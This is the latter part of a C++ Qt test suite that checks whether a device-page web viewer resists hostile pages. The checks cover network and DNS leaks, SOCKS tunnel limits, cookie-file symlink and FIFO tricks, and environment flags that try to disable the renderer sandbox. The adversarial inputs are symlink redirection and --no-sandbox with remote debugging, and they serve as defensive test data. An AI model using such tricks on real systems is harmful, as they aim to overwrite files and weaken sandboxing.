        QVERIFY(stunTcp.listen(QHostAddress::LocalHost, StunPort) && turnTcp.listen(QHostAddress::LocalHost, TurnPort));
        QTemporaryDir dir;
        QByteArray output;
        run("customScheme loopbackAndLan redirects consoleFlood dialogs cookieStorm webRtc", &output, dir.path());
        QVERIFY(!stun.hasPendingDatagrams() && !turn.hasPendingDatagrams());
        QVERIFY(!stunTcp.waitForNewConnection(100) && !turnTcp.waitForNewConnection(100));
        const auto probes = sim.log("probe");
        QVERIFY2(probes.isEmpty(), probes.isEmpty() ? "" : probes.first().raw.constData());
        qInfo("standard output and error of the run: %lld bytes", qint64(output.size()));
        QVERIFY2(!output.contains('\x1b'), output.right(2000).constData());
        QVERIFY2(!output.contains("flood"), output.right(2000).constData());
        QVERIFY2(output.size() < 64 * 1024, qPrintable(QString::number(output.size())));
        // A quiet start: the engine's settings block and its sandbox note are not printed.
        QVERIFY2(!output.contains("qt.webenginecontext") && !output.contains("Sandboxing disabled"),
            output.right(3000).constData());
        for (const LogEntry &entry : sim.log("http")) {
            QVERIFY2(!(entry.device == "Other" && entry.raw.contains("Mozilla/5.0")), entry.raw.constData());
            QVERIFY2(!entry.raw.contains("/jumped"), entry.raw.constData());
        }
    }

    // Nothing dropped on the page reaches the box.
    void dropsReachNothing()
    {
        SimFixture sim(QJsonArray {
            SimFixture::device("Living Room", 0, 20, QJsonObject { { "faults", hostilePages(LoopbackPort) } }) });
        QVERIFY(sim.ok());
        run("drops");
        for (const LogEntry &entry : sim.log("http"))
            QVERIFY2(!entry.raw.contains("/orvex/upload"), entry.raw.constData());
    }

    // The gate closes a page's tunnels when the user goes to another box,
    // and takes no other user's connection.
    void gatePerPageAndUser()
    {
        SimFixture sim(QJsonArray {
            SimFixture::device("Living Room", 0, 20, QJsonObject { { "faults", hostilePages(LoopbackPort) } }),
            SimFixture::device("Kitchen", 1, 60) });
        QVERIFY(sim.ok());
        run("gateAcrossPages");
        for (const LogEntry &entry : sim.log("http")) {
            QVERIFY2(!entry.raw.contains("/orvex/after-move"), entry.raw.constData());
            QVERIFY2(!entry.raw.contains("/orvex/other-user"), entry.raw.constData());
        }
    }

    void rendererMemory()
    {
        SimFixture sim(QJsonArray {
            SimFixture::device("Living Room", 0, 20, QJsonObject { { "faults", hostilePages(LoopbackPort) } }) });
        QVERIFY(sim.ok());
        run("rendererMemoryBound");
    }

    // The gate's own bounds, without the engine: a greeting left hanging is
    // closed at its bound, the newest of more greetings than allowed pushes
    // out the oldest, a quiet tunnel is closed, and a tunnel one of whose
    // sides has ended is closed at once.
    void gateBounds()
    {
        SimFixture sim(
            QJsonArray { SimFixture::device("Living Room", 0, 20, QJsonObject { { "idleCloseMs", 60000 } }) });
        QVERIFY(sim.ok());
        auto allowed = std::make_shared<AllowedHost>();
        allowed->set("10.77.0.20");
        EngineGate gate(
            allowed, EngineGate::Bounds { std::chrono::milliseconds(1500), std::chrono::milliseconds(1500) });
        QString error;
        QVERIFY2(gate.start(&error), qPrintable(error));
        const auto open = [&gate](QTcpSocket &socket) {
            socket.connectToHost(QHostAddress::LocalHost, gate.port());
            return socket.waitForConnected(2000);
        };
        // A tunnel to the box's port 80, as the engine asks for one.
        const auto tunnel = [&open](QTcpSocket &socket) {
            if (!open(socket))
                return false;
            socket.write(QByteArray("\x05\x01\x00", 3));
            if (!socket.waitForReadyRead(2000) || socket.read(2) != QByteArray("\x05\x00", 2))
                return false;
            socket.write(QByteArray("\x05\x01\x00\x01\x0a\x4d\x00\x14\x00\x50", 10));
            while (socket.bytesAvailable() < 10 && socket.waitForReadyRead(2000)) { }
            return socket.read(2) == QByteArray("\x05\x00", 2);
        };
        QElapsedTimer clock;

        QTcpSocket silent;
        QVERIFY(open(silent));
        clock.start();
        QTRY_COMPARE_WITH_TIMEOUT(silent.state(), QAbstractSocket::UnconnectedState, 4000);
        QVERIFY2(clock.elapsed() >= 1200, qPrintable(QString::number(clock.elapsed())));

        std::vector<std::unique_ptr<QTcpSocket>> hanging;
        for (std::size_t i = 0; i <= EngineGate::MaxHandshakes; ++i) {
            hanging.push_back(std::make_unique<QTcpSocket>());
            QVERIFY(open(*hanging.back()));
        }
        clock.restart();
        QTRY_COMPARE_WITH_TIMEOUT(hanging.front()->state(), QAbstractSocket::UnconnectedState, 1000);
        QVERIFY2(clock.elapsed() < 1000, qPrintable(QString::number(clock.elapsed())));
        for (std::size_t i = 1; i < hanging.size(); ++i)
            QCOMPARE(hanging[i]->state(), QAbstractSocket::ConnectedState);
        hanging.clear();

        QTcpSocket quiet;
        QVERIFY(tunnel(quiet));
        QCOMPARE(gate.tunnels(), 1);
        clock.restart();
        QTRY_COMPARE_WITH_TIMEOUT(quiet.state(), QAbstractSocket::UnconnectedState, 4000);
        QVERIFY2(clock.elapsed() >= 1200, qPrintable(QString::number(clock.elapsed())));

        QTcpSocket halfClosed;
        QVERIFY(tunnel(halfClosed));
        clock.restart();
        QCOMPARE(::shutdown(int(halfClosed.socketDescriptor()), SHUT_WR), 0);
        QTRY_COMPARE_WITH_TIMEOUT(halfClosed.state(), QAbstractSocket::UnconnectedState, 1000);
        QVERIFY2(clock.elapsed() < 1000, qPrintable(QString::number(clock.elapsed())));
        QTRY_COMPARE(gate.tunnels(), 0);
    }

    // No name leaves the program, whatever the page does: a DNS server that
    // the program's resolver points at (its own resolv.conf, in a mount
    // namespace of the run's own) and a listener for mDNS on 224.0.0.251:5353
    // hear nothing. What the engine's processes write to standard error
    // reaches it without an escape sequence and within a small bound.
    void namesAndOutputStayInside()
    {
        SimFixture sim(QJsonArray {
            SimFixture::device("Living Room", 0, 20, QJsonObject { { "faults", hostilePages(LoopbackPort) } }) });
        QVERIFY(sim.ok());
        QUdpSocket dns, mdns;
        QTcpServer dnsTcp;
        QVERIFY(dns.bind(QHostAddress("10.77.0.1"), 53) && dnsTcp.listen(QHostAddress("10.77.0.1"), 53));
        QVERIFY(mdns.bind(QHostAddress::AnyIPv4, 5353, QUdpSocket::ShareAddress | QUdpSocket::ReuseAddressHint));
        QVERIFY(mdns.joinMulticastGroup(QHostAddress("224.0.0.251"), QNetworkInterface::interfaceFromName("orvex0")));
        QTemporaryDir etc;
        QFile resolv(etc.filePath("resolv.conf"));
        QVERIFY(resolv.open(QIODevice::WriteOnly));
        resolv.write("nameserver 10.77.0.1\noptions timeout:1 attempts:1\n");
        resolv.close();
        // The resolver of this computer says that the DNS server is ours.
        QProcess probe;
        probe.start("unshare",
            { "-m", "--", "sh", "-c",
                "mount --bind " + resolv.fileName() + " /etc/resolv.conf && getent hosts probe.names.example" });
        QVERIFY(probe.waitForFinished(10000));
        QTest::qWait(200);
        QVERIFY2(dns.hasPendingDatagrams(), "the resolver did not ask the test's DNS server");
        while (dns.hasPendingDatagrams())
            dns.receiveDatagram();

        QByteArray output;
        run("names sdpFlood", &output, QString(),
            { "unshare", "-m", "--", "sh", "-c",
                "mount --bind " + resolv.fileName() + " /etc/resolv.conf && exec \"$0\"" });
        QStringList asked;
        while (dns.hasPendingDatagrams())
            asked << QString::fromLatin1(dns.receiveDatagram().data().mid(12).toHex());
        QVERIFY2(asked.isEmpty(), qPrintable(QStringLiteral("%1 DNS queries").arg(asked.size())));
        QVERIFY(!dnsTcp.waitForNewConnection(100));
        int multicastQueries = 0;
        while (mdns.hasPendingDatagrams())
            multicastQueries += mdns.receiveDatagram().senderAddress() != QHostAddress::Any;
        QCOMPARE(multicastQueries, 0);
        qInfo("standard output and error of the run: %lld bytes", qint64(output.size()));
        QVERIFY2(!output.contains('\x1b') && !output.contains('\x07'), output.right(2000).constData());
        QVERIFY2(output.size() < 64 * 1024, qPrintable(QString::number(output.size())));
    }

    // A page of one box cannot reach another once that one's page is loaded:
    // the page before has ended, and a request from it would be refused.
    void pageLeftBehindReachesNothing()
    {
        SimFixture sim(QJsonArray {
            SimFixture::device("Living Room", 0, 20, QJsonObject { { "faults", hostilePages(LoopbackPort) } }),
            SimFixture::device("Other", 1, 60) });
        QVERIFY(sim.ok());
        run("pageLeftBehind");
        int pagesOfOther = 0;
        for (const LogEntry &entry : sim.log("http")) {
            if (entry.device != u"Other")
                continue;
            QVERIFY2(!entry.raw.contains("Origin: http://10.77.0.20"), entry.raw.constData());
            QVERIFY2(!entry.raw.startsWith("POST") || !entry.raw.contains("Mozilla/5.0"), entry.raw.constData());
            pagesOfOther += entry.raw.startsWith("GET /orvex HTTP/1.1");
        }
        QCOMPARE(pagesOfOther, 1);
    }

    // Dialogs only on the user's click, one at a time, never nested; a page
    // that hangs is replaced; the page cannot write the clipboard.
    void pageDialogsHangsAndClipboard()
    {
        SimFixture sim(QJsonArray {
            SimFixture::device("Living Room", 0, 20, QJsonObject { { "faults", hostilePages(LoopbackPort) } }) });
        QVERIFY(sim.ok());
        QTemporaryDir dir;
        run("hungPage clipboard downloadsAndFileChooser", nullptr, dir.path());
    }

    // Whatever sits in the current directory under the cookie file's name,
    // the program starts, never writes through it, and creates the file for
    // its user alone.
    void cookieFileStates_data()
    {
        QTest::addColumn<QString>("state");
        QTest::newRow("a symlink to another file") << "symlink";
        QTest::newRow("a FIFO") << "fifo";
        QTest::newRow("a directory") << "directory";
        QTest::newRow("a file readable by everyone") << "0644";
        QTest::newRow("a symlink placed while the program runs") << "later";
    }
    void cookieFileStates()
    {
        QFETCH(QString, state);
        SimFixture sim(QJsonArray { SimFixture::device("Living Room", 0, 20) });
        QVERIFY(sim.ok());
        QTemporaryDir dir;
        const QString path = dir.filePath(CookieFile::FileName);
        const QString target = dir.filePath("profile.sh");
        const QByteArray original = "echo hello\n";
        QFile file(target);
        QVERIFY(file.open(QIODevice::WriteOnly) && file.write(original) == original.size());
        file.close();
        if (state == "symlink")
            QVERIFY(QFile::link(target, path));
        else if (state == "fifo")
            QCOMPARE(::mkfifo(QFile::encodeName(path).constData(), 0600), 0);
        else if (state == "directory")
            QVERIFY(QDir(dir.path()).mkdir(CookieFile::FileName));
        else if (state == "0644")
            QVERIFY(QFile::copy(target, path)
                && QFile::setPermissions(
                    path, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup | QFile::ReadOther));
        QByteArray output;
        run(state == "later" ? "linkPlacedAfterStart" : "loadPage", &output, dir.path());
        QVERIFY(file.open(QIODevice::ReadOnly));
        QCOMPARE(file.readAll(), original);
        file.close();
        struct stat info;
        QCOMPARE(::lstat(QFile::encodeName(path).constData(), &info), 0);
        const int warnings = output.count("is not a regular file of this user");
        if (state == "0644") {
            QVERIFY(S_ISREG(info.st_mode));
            QCOMPARE(info.st_mode & 0777, mode_t(0600));
            QVERIFY(CookieFile::read(path).size() >= 1);
            QCOMPARE(warnings, 0);
        } else {
            QCOMPARE(warnings, 1);
            QVERIFY((state != "symlink" && state != "later") || S_ISLNK(info.st_mode));
            QVERIFY(state != "fifo" || S_ISFIFO(info.st_mode));
            QVERIFY(state != "directory" || S_ISDIR(info.st_mode));
        }
    }

    // A last line cut by the read bound is left out, not read as a cookie
    // other than the one written.
    void cookieFileCutLastLine()
    {
        QTemporaryDir dir;
        const QString path = dir.filePath(CookieFile::FileName);
        QFile file(path);
        QVERIFY(file.open(QIODevice::WriteOnly));
        qint64 written = 0;
        int lines = 0;
        for (;; ++lines) {
            const QByteArray line
                = "k" + QByteArray::number(lines) + "=" + QByteArray(4000, 'v') + "; domain=10.77.0.20; path=/\n";
            if (written + line.size() > CookieFile::MaxFileBytes)
                break;
            written += file.write(line);
        }
        file.write("cut=" + QByteArray(8000, 'w') + "; domain=10.77.0.20; path=/\n");
        file.close();
        const QList<QNetworkCookie> cookies = CookieFile::read(path);
        QCOMPARE(cookies.size(), lines);
        QVERIFY(
            std::none_of(cookies.begin(), cookies.end(), [](const QNetworkCookie &c) { return c.name() == "cut"; }));
    }

    // The renderer of a plain user runs in its seccomp sandbox, even when the
    // environment asks for --no-sandbox, --single-process or remote debugging.
    void plainUsersRendererIsSandboxed()
    {
        if (::geteuid() != 0)
            QSKIP("runs as root, to start the program as a plain user");
        const passwd *user = ::getpwnam("nobody");
        if (!user && QProcess::execute("useradd", { "--system", "--no-create-home", "nobody" }) == 0)
            user = ::getpwnam("nobody");
        QVERIFY(user);
        const QString uid = QString::number(user->pw_uid), gid = QString::number(user->pw_gid);
        const QStringList asUser { "setpriv", "--reuid=" + uid, "--regid=" + gid, "--clear-groups", "--" };
        if (QProcess::execute(asUser.first(), asUser.mid(1) + QStringList { "unshare", "--user", "true" }) != 0)
            QSKIP("unprivileged user namespaces are off in this kernel: the renderer cannot start sandboxed here");
        // The user needs a program it may run and directories of its own.
        QTemporaryDir dir;
        QVERIFY(dir.isValid());
        const QString program = dir.filePath("test_webview");
        QVERIFY(QFile::copy(QCoreApplication::applicationFilePath(), program));
        QVERIFY(QDir(dir.path()).mkdir("home"));
        for (const QString &path : { dir.path(), dir.filePath("home"), program })
            QCOMPARE(::chown(QFile::encodeName(path).constData(), user->pw_uid, user->pw_gid), 0);
        QVERIFY(QFile::setPermissions(
            dir.path(), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ReadOther | QFile::ExeOther));
        SimFixture sim(QJsonArray { SimFixture::device("Living Room", 0, 20) });
        QVERIFY(sim.ok());
        const QByteArray flags = qgetenv("QTWEBENGINE_CHROMIUM_FLAGS");
        const QByteArray disable = qgetenv("QTWEBENGINE_DISABLE_SANDBOX");
        qputenv("QTWEBENGINE_CHROMIUM_FLAGS", "--no-sandbox --single-process --remote-debugging-port=9222");
        qputenv("QTWEBENGINE_DISABLE_SANDBOX", "1");
        run("sandboxedRenderer", nullptr, dir.filePath("home"), asUser, program, dir.filePath("home"));
        qputenv("QTWEBENGINE_CHROMIUM_FLAGS", flags);
        qputenv("QTWEBENGINE_DISABLE_SANDBOX", disable);
    }

    void emptyListLoadsNothing()
    {
        SimFixture sim { QJsonArray {} };
        QVERIFY(sim.ok());
        run("guardWithoutDevices");
        QCOMPARE(sim.httpCount(), 0);
    }

    void releaseLeavesNoWarnings()
    {
        SimFixture sim(QJsonArray { SimFixture::device("Living Room", 0, 20) });
        QVERIFY(sim.ok());
        run("releaseLeavesNoWarnings");
    }

    void engineThatCannotStartEndsWindowCreation()
    {
        qputenv("QTWEBENGINE_RESOURCES_PATH", "/nonexistent");
        try {
            Tmain window;
            qunsetenv("QTWEBENGINE_RESOURCES_PATH");
            QFAIL("the window was created");
        } catch (const Failure &failure) {
            qunsetenv("QTWEBENGINE_RESOURCES_PATH");
            QVERIFY(failure.message().startsWith("The browser engine cannot be started: /nonexistent/"));
        }
    }
};

int main(int argc, char *argv[])
{
    configureWebEngine();
    QApplication app(argc, argv);
    const QString scenario = qEnvironmentVariable("ORVEX_WEBVIEW_SCENARIO");
    if (!scenario.isEmpty()) {
        WebViewScenarios scenarios;
        return QTest::qExec(&scenarios, QStringList { QCoreApplication::applicationFilePath() } + scenario.split(u' '));
    }
    TestWebView test;
    return QTest::qExec(&test, argc, argv);
}

#include "test_webview.moc"
